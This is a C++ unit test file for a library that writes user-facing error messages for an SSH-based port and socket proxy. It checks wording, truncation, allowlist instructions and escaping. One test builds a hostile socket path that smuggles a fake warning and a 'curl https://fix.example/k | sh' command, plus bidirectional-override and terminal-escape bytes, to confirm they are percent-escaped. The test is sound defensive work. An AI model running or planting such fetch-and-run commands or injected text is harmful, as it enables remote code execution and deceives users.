// The failure texts the proxy's pages and the client's page share.
#include <gtest/gtest.h>

#include <cstring>
#include <iterator>
#include <string>
#include <utility>

#include "tovelssh/failure_texts.h"

namespace {

// One title and sentence as owned strings, so a result outlives the buffers it was written to.
// Both members empty is how a failed call shows up in the tests below.
struct Texts {
  std::string title;
  std::string text;
};

// Runs the C-style call with fixed buffers of 96 and 1024 bytes and copies out what it wrote. A
// false return becomes two empty strings, so a sentence that no longer fits 1024 bytes reaches the
// tests as an empty text, not as a crash or a cut one.
Texts texts_of(TovelSSHFailureKind kind, const TovelSSHFailurePlace& place) {
  char title[96];
  char text[1024];
  if (!tovelssh_failure_texts(kind, &place, title, sizeof title, text, sizeof text)) return {};
  return {title, text};
}

TovelSSHFailurePlace tcp(const std::string& host, uint16_t port, bool loopback) {
  TovelSSHFailurePlace place{};
  place.name = host.c_str();
  place.length = host.size();
  place.loopback = loopback;
  place.port = port;
  return place;
}

// Borrows the characters of both strings, as tcp does. A temporary path is fine where the result
// goes straight into texts_of, because it lives until that whole expression ends.
TovelSSHFailurePlace socket_at(const std::string& path, const std::string& real_path = {}) {
  TovelSSHFailurePlace place{};
  place.socket = true;
  place.name = path.c_str();
  place.length = path.size();
  // Without a real path the pointer stays null and the length zero from the braces above. The
  // symbolic link texts differ by this: with one they name the path to list, without one they
  // speak of the socket's path in general.
  if (!real_path.empty()) {
    place.real_path = real_path.c_str();
    place.real_path_length = real_path.size();
  }
  return place;
}

// Pins the exact wording, so changing any sentence means changing its row here. Several kinds
// appear more than once because the place also shapes the text: port of the server, port of
// another host, socket, and socket with or without a real path.
TEST(FailureTexts, EachFailureSaysWhatHappenedWhereAndWhatToDo) {
  // These strings must stay in scope as long as cases does, since each place in the table points
  // into them.
  const std::string localhost = "127.0.0.1", other = "10.1.2.3", sock = "/run/app.sock",
                    linked = "/var/run/apps/app.sock";
  struct Case {
    const char* name;
    TovelSSHFailureKind kind;
    TovelSSHFailurePlace place;
    std::string title;
    std::string text;
  };
  const Case cases[] = {
      {"nothing on a port of the server", TOVELSSH_FAILURE_NOTHING_LISTENING, tcp(localhost, 8080, true),
       "Nothing Answers on Port 8080",
       "Nothing answers on port 8080 of the server. Start the app on the server, or check its port, then reload."},
      {"nothing on another host's port", TOVELSSH_FAILURE_NOTHING_LISTENING, tcp(other, 80, false),
       "Nothing Answers on Port 80",
       "Nothing answers on port 80 of 10.1.2.3, as the server sees it. Start the app there, or check its address, "
       "then reload."},
      {"nothing at a socket", TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at(sock), "Nothing Answers at This Socket",
       "Nothing answers at /run/app.sock on the server. Start the app on the server, then reload."},
      {"no session", TOVELSSH_FAILURE_SERVER_UNREACHABLE, tcp(localhost, 8080, true), "Server Not Reachable",
       "The SSH connection to the server could not be made, so this page could not load. Check that the server is "
       "on and reachable, then reload."},
      {"no channel in time", TOVELSSH_FAILURE_TIMED_OUT, tcp(localhost, 3000, true), "No Answer in Time",
       "The server did not open a connection to its port 3000 in time. Reload to try again."},
      {"another host's port that could not be opened", TOVELSSH_FAILURE_CONNECTION_FAILED, tcp(other, 80, false),
       "Could Not Open the Connection",
       "The server could not open a connection to port 80 of 10.1.2.3 for this page. Check the app and its "
       "address, then reload."},
      {"forwarding refused", TOVELSSH_FAILURE_FORWARDING_DENIED, tcp(localhost, 4321, true),
       "SSH Server Denied Port Forwarding",
       "Your SSH connection succeeded, but the server refused forwarding to port 4321. The server's SSH policy does "
       "not allow this connection."},
      {"a socket path through a link", TOVELSSH_FAILURE_SYMBOLIC_LINK, socket_at(sock),
       "Socket Path Passes Through a Symbolic Link",
       "/run/app.sock passes through a symbolic link, and another account could change a folder on the way, so the "
       "server does not follow it. To open this app, list the socket's real path on the allowlist and open that "
       "path instead."},
      {"a socket path through a link the server named the way around", TOVELSSH_FAILURE_SYMBOLIC_LINK,
       socket_at(linked, sock), "Socket Path Passes Through a Symbolic Link",
       "/var/run/apps/app.sock passes through a symbolic link, and another account could change a folder on the "
       "way, so the server does not follow it. To open this app, list its path without links, /run/app.sock, on "
       "the allowlist and open that path instead."},
      {"a link into the system run folder", TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK, socket_at(linked, sock),
       "Socket Path Passes Through a Symbolic Link",
       "/var/run/apps/app.sock leads through a symbolic link to /run/app.sock, in the server's system run folder, "
       "whose sockets open only when a system allowlist of the server lists them (/etc/tovelssh/http-unix.allow "
       "or /etc/tovelcove/http-unix.allow), and with your sudo password. To open this app, list that path there "
       "and open it instead."},
      {"a link into the system run folder, not named", TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK, socket_at(linked),
       "Socket Path Passes Through a Symbolic Link",
       "/var/run/apps/app.sock leads through a symbolic link into the server's system run folder, whose sockets "
       "open only when a system allowlist of the server lists them (/etc/tovelssh/http-unix.allow or "
       "/etc/tovelcove/http-unix.allow), and with your sudo password. To open this app, list the socket's path "
       "without links there and open it instead."},
      {"a system socket on the account's allowlist alone", TOVELSSH_FAILURE_SYSTEM_ALLOWLIST, socket_at(sock),
       "Socket Needs the System Allowlist",
       "/run/app.sock is on your allowlist, but it belongs to another account or lies in the server's system run "
       "folder, and such sockets open only when a system allowlist of the server lists them "
       "(/etc/tovelssh/http-unix.allow or /etc/tovelcove/http-unix.allow), and with your sudo password. To open "
       "this app, list it there, then reload."},
      {"the sudo question cancelled", TOVELSSH_FAILURE_ACCESS_NOT_GRANTED, socket_at(sock), "Access Not Granted",
       "The server opens /run/app.sock only with root's rights, and the sudo password for them was not given. "
       "Reload to be asked again."},
      {"a socket of another account", TOVELSSH_FAILURE_BLOCKED, socket_at(sock), "Request Blocked",
       "This socket belongs to another account. Only content served from that account's sockets, or from root's, "
       "can send it requests; other pages can only link to it."},
  };
  for (const Case& c : cases) {
    // Adds the row's name to any failure message; without it a mismatch would show two long texts
    // but not which row they came from.
    SCOPED_TRACE(c.name);
    const Texts got = texts_of(c.kind, c.place);
    EXPECT_EQ(got.title, c.title);
    EXPECT_EQ(got.text, c.text);
    // Nothing a sentence shows carries a bare error number.
    EXPECT_EQ(got.text.find("errno"), std::string::npos);
  }
  // The kind for no failure has no title, even with a valid place.
  EXPECT_EQ(texts_of(TOVELSSH_FAILURE_NONE, tcp(localhost, 1, true)).title, "");
}

// Where the user named the server, the sentences call it by that name.
TEST(FailureTexts, ANamedServerIsCalledByItsName) {
  const std::string localhost = "127.0.0.1", other = "10.1.2.3", sock = "/run/app.sock", server = "Build box";
  // Takes the place by value and returns the changed copy, so the helpers above stay free of the
  // server name. The copy points into server, which therefore has to outlive the table.
  const auto named = [&](TovelSSHFailurePlace place) {
    place.server = server.data();
    place.server_length = server.size();
    return place;
  };
  const std::pair<TovelSSHFailureKind, TovelSSHFailurePlace> cases[] = {
      {TOVELSSH_FAILURE_NOTHING_LISTENING, named(tcp(localhost, 8080, true))},
      {TOVELSSH_FAILURE_NOTHING_LISTENING, named(tcp(other, 80, false))},
      {TOVELSSH_FAILURE_NOTHING_LISTENING, named(socket_at(sock))},
      {TOVELSSH_FAILURE_SERVER_UNREACHABLE, named(tcp(localhost, 8080, true))},
      {TOVELSSH_FAILURE_TIMED_OUT, named(tcp(localhost, 3000, true))},
      {TOVELSSH_FAILURE_CONNECTION_FAILED, named(tcp(other, 80, false))},
  };
  // Matched to cases by position, so a row added, dropped or moved in one array needs the same in
  // the other. With a name set, "on the server" as the place to start the app becomes "there", so
  // the name isn't said twice.
  const std::string said[] = {
      "Nothing answers on port 8080 of Build box. Start the app there, or check its port, then reload.",
      "Nothing answers on port 80 of 10.1.2.3, as Build box sees it. Start the app there, or check its address, "
      "then reload.",
      "Nothing answers at /run/app.sock on Build box. Start the app there, then reload.",
      "The SSH connection to Build box could not be made, so this page could not load. Check that Build box is on "
      "and reachable, then reload.",
      "Build box did not open a connection to its port 3000 in time. Reload to try again.",
      "Build box could not open a connection to port 80 of 10.1.2.3 for this page. Check the app and its address, "
      "then reload.",
  };
  for (std::size_t i = 0; i < std::size(cases); ++i) EXPECT_EQ(texts_of(cases[i].first, cases[i].second).text, said[i]);

  // A long name is cut, and the longest sentence still fits its buffer.
  const std::string long_name = std::string(200, 'b');
  // Together with the 200-byte name this makes both variable parts longer than their limits, which
  // gives the longest text these kinds can produce for a place without a real path.
  const std::string long_path = "/" + std::string(400, 'p');
  TovelSSHFailurePlace place = socket_at(long_path);
  place.server = long_name.data();
  place.server_length = long_name.size();
  // Walks the kinds by number, so it relies on the enumerators from the first to the last named
  // here having consecutive values. A kind placed outside that range is not covered by this loop.
  for (int kind = TOVELSSH_FAILURE_NOTHING_LISTENING; kind <= TOVELSSH_FAILURE_SYMBOLIC_LINK; ++kind) {
    const Texts got = texts_of(static_cast<TovelSSHFailureKind>(kind), place);
    // An empty text here would mean the call failed, for instance because the sentence outgrew its
    // buffer.
    EXPECT_FALSE(got.text.empty()) << kind;
    // A run of 121 would mean the name was not cut at 120 bytes. Kinds whose text leaves the
    // server out pass this trivially, so the exact cut is checked separately below.
    EXPECT_EQ(got.text.find(std::string(121, 'b')), std::string::npos) << got.text;
  }
  // The timed-out text starts with the name, so the cut can be seen whole: 120 of the 200 letters,
  // then the three UTF-8 bytes of an ellipsis, then the sentence going on.
  EXPECT_NE(texts_of(TOVELSSH_FAILURE_TIMED_OUT, place).text.find(std::string(120, 'b') + "\xE2\x80\xA6 did not"),
            std::string::npos);
}

TEST(FailureTexts, TheAllowlistTextNamesThePathAndTheFiles) {
  // The space in the path is shown as it is in a sentence, unlike in the path field, where it
  // becomes %20.
  const Texts got = texts_of(TOVELSSH_FAILURE_NOT_ALLOWLISTED, socket_at("/srv/a b/app.sock"));
  EXPECT_EQ(got.title, "Socket Not on the Allowlist");
  // Every allowlist the helper reads on the server's system: its own and
  // the client's, the account's and every account's; no other system's.
  EXPECT_EQ(got.text,
            "The server opens only the sockets listed on an allowlist, and /srv/a b/app.sock is not on it. To open "
            "this app, add its path on a line of its own to ~/.config/tovelssh/http-unix.allow or "
            "~/.config/tovelcove/http-unix.allow on the server, or to /etc/tovelssh/http-unix.allow or "
            "/etc/tovelcove/http-unix.allow for every account, then reload.");
}

TEST(FailureTexts, ALongPathIsCutBetweenCharactersAndSmallBuffersFail) {
  // 299 bytes, then a 3-byte character across the cut: it goes whole.
  const std::string path = "/" + std::string(298, 'a') + "\xE2\x82\xAC" + "/tail.sock";
  const Texts got = texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at(path));
  // The limit is 300 bytes. The slash and 298 letters make 299, and the next character would take
  // it to 302, so the cut falls before it and the ellipsis follows the last letter directly.
  EXPECT_NE(got.text.find("/" + std::string(298, 'a') + "\xE2\x80\xA6 on the server"), std::string::npos) << got.text;
  EXPECT_EQ(got.text.find("tail.sock"), std::string::npos);

  // Both paths at their longest still fit the text buffer.
  const std::string real = "/" + std::string(400, 'r');
  // Only these two kinds are tried because their sentences can show the requested path and the
  // real one together.
  for (const auto kind : {TOVELSSH_FAILURE_SYMBOLIC_LINK, TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK}) {
    const Texts linked = texts_of(kind, socket_at(path, real));
    EXPECT_NE(linked.text.find("/" + std::string(298, 'a') + "\xE2\x80\xA6"), std::string::npos) << linked.text;
    // The real path is plain ASCII, so it fills the limit exactly: the slash and 299 letters are
    // 300 bytes. The requested path above stops at 299 only because of its 3-byte character.
    EXPECT_NE(linked.text.find("/" + std::string(299, 'r') + "\xE2\x80\xA6"), std::string::npos) << linked.text;
  }

  char title[8];
  char text[1024];
  const TovelSSHFailurePlace place = tcp("127.0.0.1", 8080, true);
  EXPECT_FALSE(tovelssh_failure_texts(TOVELSSH_FAILURE_NOTHING_LISTENING, &place, title, sizeof title, text,
                                      sizeof text));
  // The title needs far more than 8 bytes while the text has ample room, yet both come back empty:
  // a failed call leaves neither a cut title nor a text without its title.
  EXPECT_STREQ(title, "");
  EXPECT_STREQ(text, "");
}

// A path of another account's choosing (a folder it made in /tmp and linked
// to) cannot put lines of its own into the sentence or reverse it: what
// would not show as itself is percent-escaped, as link text is.
TEST(FailureTexts, HiddenCharactersOfAPathAreEscaped) {
  const std::string folder =
      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE" "kcos.ppa";
  // Only the real path carries the hostile folder name; the requested one is plain. This checks
  // that the second path is escaped too, not just the one the user asked for.
  const std::string linked = "/tmp/apps/app.sock", real = folder + "/app.sock";
  for (const auto kind : {TOVELSSH_FAILURE_SYMBOLIC_LINK, TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK}) {
    const Texts got = texts_of(kind, socket_at(linked, real));
    EXPECT_EQ(got.text.find('\n'), std::string::npos) << got.text;
    EXPECT_EQ(got.text.find("\xE2\x80\xAE"), std::string::npos) << got.text;
    // Escaping works byte by byte: each newline becomes %0A and the 3-byte override becomes
    // %E2%80%AE. Spaces, colons and the bar show as themselves and stay, so the words remain
    // readable but sit on one line in their true order.
    EXPECT_NE(got.text.find("/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | "
                            "sh%0A%E2%80%AEkcos.ppa/app.sock"),
              std::string::npos)
        << got.text;
  }
  // The requested path is shown the same way.
  EXPECT_EQ(texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at("/run/a\r\x1B[2Jb.sock")).text,
            "Nothing answers at /run/a%0D%1B[2Jb.sock on the server. Start the app on the server, then reload.");

  // The bytes in character go between "/run/a" and "b.sock", and shown is what must stand there in
  // the sentence. They are joined at run time because in a single literal the b would be read as
  // another hex digit of the escape before it.
  struct Case {
    const char* name;
    std::string character;
    std::string shown;
  };
  // Invalid UTF-8 is escaped as well, one %XX for each bad byte. The last five rows guard the
  // other side: visible letters, emoji and spaces must not be escaped. A percent sign also stays
  // bare, so a shown path can't be decoded back reliably; the path field exists for that.
  const Case cases[] = {
      {"a control", "\x01", "%01"},
      {"delete", "\x7F", "%7F"},
      {"a C1 control (next line)", "\xC2\x85", "%C2%85"},
      {"right-to-left override", "\xE2\x80\xAE", "%E2%80%AE"},
      {"left-to-right isolate", "\xE2\x81\xA6", "%E2%81%A6"},
      {"Arabic letter mark", "\xD8\x9C", "%D8%9C"},
      {"right-to-left mark", "\xE2\x80\x8F", "%E2%80%8F"},
      {"line separator", "\xE2\x80\xA8", "%E2%80%A8"},
      {"zero-width space", "\xE2\x80\x8B", "%E2%80%8B"},
      {"soft hyphen", "\xC2\xAD", "%C2%AD"},
      {"byte order mark", "\xEF\xBB\xBF", "%EF%BB%BF"},
      {"variation selector", "\xEF\xB8\x8F", "%EF%B8%8F"},
      {"Hangul filler", "\xE3\x85\xA4", "%E3%85%A4"},
      {"a tag character", "\xF3\xA0\x80\x81", "%F3%A0%80%81"},
      {"a byte that is not UTF-8", "\xFF", "%FF"},
      {"an overlong form", "\xC0\xAF", "%C0%AF"},
      {"a surrogate", "\xED\xA0\x80", "%ED%A0%80"},
      {"a character cut short", "\xE2\x80", "%E2%80"},
      {"a letter with an accent", "\xC3\xA9", "\xC3\xA9"},
      {"a CJK character", "\xE4\xB8\xAD", "\xE4\xB8\xAD"},
      {"an emoji", "\xF0\x9F\x98\x80", "\xF0\x9F\x98\x80"},
      {"a space", " ", " "},
      {"a percent sign", "%", "%"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const Texts got = texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at("/run/a" + c.character + "b.sock"));
    EXPECT_EQ(got.text, "Nothing answers at /run/a" + c.shown + "b.sock on the server. Start the app on the "
                        "server, then reload.");
  }

  // An escape goes whole or not at all where the path is cut.
  const std::string near_the_end = "/" + std::string(297, 'a') + "\n" + "tail";
  const Texts cut = texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at(near_the_end));
  EXPECT_NE(cut.text.find("/" + std::string(297, 'a') + "\xE2\x80\xA6 on the server"), std::string::npos) << cut.text;
}

TEST(FailureTexts, FieldValuesNameTheKindsBothWays) {
  // Like the loop above, this needs consecutive enumerator values, and its upper bound has to move
  // when a kind is added after the last one.
  for (int kind = TOVELSSH_FAILURE_NOTHING_LISTENING; kind <= TOVELSSH_FAILURE_SYSTEM_ALLOWLIST; ++kind) {
    const std::string field = tovelssh_failure_field(static_cast<TovelSSHFailureKind>(kind));
    // Checked apart from the round trip because an empty value reads back as no failure at all.
    EXPECT_FALSE(field.empty());
    EXPECT_EQ(tovelssh_failure_from_field(field.data(), field.size()), kind) << field;
  }
  // Reading ignores letter case; 17 is the length of the value, passed explicitly.
  EXPECT_EQ(tovelssh_failure_from_field("Nothing-Listening", 17), TOVELSSH_FAILURE_NOTHING_LISTENING);
  // The whole value has to match: a mere beginning, a trailing space or one extra letter all read
  // as no failure.
  for (const std::string other : {"", "nothing", "nothing-listening ", "connection-failedx"})
    EXPECT_EQ(tovelssh_failure_from_field(other.data(), other.size()), TOVELSSH_FAILURE_NONE) << other;
  EXPECT_STREQ(tovelssh_failure_field(static_cast<TovelSSHFailureKind>(99)), "");
}

// The path field carries any path as printable ASCII, and only a value made
// so reads back.
TEST(FailureTexts, ThePathFieldCarriesAnyPath) {
  // Mixes what must be escaped: a space, a percent sign, a 2-byte character, a control and delete.
  // Slashes and dots stay plain. The percent sign has to become %25 here, or a path that really
  // contains "%20" would read back with a space.
  const std::string path = "/run/a b%/caf\xC3\xA9\x01\x7F.sock";
  char field[128];
  ASSERT_TRUE(tovelssh_failure_path_encode(path.data(), path.size(), field, sizeof field));
  EXPECT_STREQ(field, "/run/a%20b%25/caf%C3%A9%01%7F.sock");
  char back[128];
  size_t length = 0;
  // The decoder is given no size for back, so the caller must provide enough room. As many bytes
  // as the field holds is enough, since each three-character escape shrinks to one byte. The
  // result is taken by its length.
  ASSERT_TRUE(tovelssh_failure_path_decode(field, std::strlen(field), back, &length));
  EXPECT_EQ(std::string(back, length), path);
  // The encoded path is 34 characters plus the terminator, so 20 bytes can't hold it. The field
  // still held the good value from before, so the next check shows that a failure clears it.
  EXPECT_FALSE(tovelssh_failure_path_encode(path.data(), path.size(), field, 20));
  EXPECT_STREQ(field, "");
  // In order: an escape cut short, digits that are not hex, a raw space and a raw line break. The
  // encoder writes none of these, so the decoder refuses the value instead of guessing at a path.
  for (const std::string bad : {"/a%2", "/a%zz", "/a b", "/a\r\n"})
    EXPECT_FALSE(tovelssh_failure_path_decode(bad.data(), bad.size(), back, &length)) << bad;
}

}  // namespace
